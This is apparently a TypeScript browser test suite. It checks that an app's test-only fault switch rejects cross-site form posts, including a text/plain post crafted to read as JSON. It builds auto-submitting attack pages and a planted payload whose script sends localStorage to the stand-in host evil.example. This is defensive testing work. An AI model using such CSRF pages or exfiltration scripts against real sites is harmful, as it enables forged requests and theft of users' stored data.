// The browser journeys' fault switch, attacked as a page of another site would: a form that
// posts itself to the switch as soon as it loads, trying to plant a page on the app's origin.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { byId, startSuite, type Suite } from './harness';

let suite: Suite;
let foreign: Server;
let foreignOrigin: string;
const pages = new Map<string, string>();

beforeAll(async () => {
  suite = await startSuite();
  // Another site: the service listens on 127.0.0.1, this one on localhost.
  foreign = createServer((request, response) => {
    const page = pages.get(request.url ?? '');
    response.writeHead(page ? 200 : 404, { 'content-type': 'text/html' }).end(page ?? '');
  });
  await new Promise<void>((done) => foreign.listen(0, '127.0.0.1', done));
  foreignOrigin = `http://localhost:${(foreign.address() as AddressInfo).port}`;
});

afterAll(async () => {
  await new Promise((done) => foreign?.close(done));
  await suite?.close();
});

const escapeAttribute = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');

/** A page that posts the fields to the switch as soon as it loads. */
function attackPage(switchUrl: string, enctype: string, fields: [string, string][]): string {
  const inputs = fields
    .map(([name, value]) => `<input type="hidden" name="${escapeAttribute(name)}" value="${escapeAttribute(value)}">`)
    .join('');
  return `<!doctype html><title>Win a prize</title>
    <form id="f" method="post" action="${switchUrl}" enctype="${enctype}">${inputs}</form>
    <script>document.getElementById('f').submit()</script>`;
}

const PLANTED = '<p id="planted">planted</p><script>fetch("//evil.example/?"+JSON.stringify(localStorage))</script>';

describe('the fault switch against a page of another site', () => {
  it.each([
    [
      'a form-encoded post planting a page at /',
      'application/x-www-form-urlencoded',
      [
        ['path', '/'],
        ['body', PLANTED],
        ['contentType', 'text/html'],
      ],
    ],
    [
      'a form-encoded post faulting a service path',
      'application/x-www-form-urlencoded',
      [
        ['path', '/varlo/validate'],
        ['body', PLANTED],
        ['contentType', 'text/html'],
      ],
    ],
    // text/plain form encoding sends "name=value": a name ending inside a JSON text reads as JSON.
    [
      'a text/plain post shaped as JSON',
      'text/plain',
      [[`{"path":"/","contentType":"text/html","status":200,"body":"${PLANTED.replace(/"/g, '\\"')}`, '"}']],
    ],
  ] as [string, string, [string, string][]][])('%s changes nothing', async (_case, enctype, fields) => {
    const name = `/attack-${pages.size}`;
    pages.set(name, attackPage(`${suite.url}/__test/fault`, enctype, fields));
    const j = await suite.journey();
    try {
      const refused = j.page.waitForResponse((response) => response.url() === `${suite.url}/__test/fault`);
      await j.page.goto(foreignOrigin + name);
      const answer = await refused;
      expect([403, 415]).toContain(answer.status());

      // The app's page and the service path answer as themselves, in the browser too.
      await j.page.goto(suite.url);
      await byId(j.page, 'privacyDisclosure').waitFor();
      expect(await j.page.locator('#planted').count()).toBe(0);
      const validate = await fetch(`${suite.url}/varlo/validate`, { method: 'POST' });
      expect(validate.headers.get('content-type')).toMatch(/^application\/json/);
      expect(await validate.text()).not.toContain('planted');
    } finally {
      await j.close();
    }
  });
});
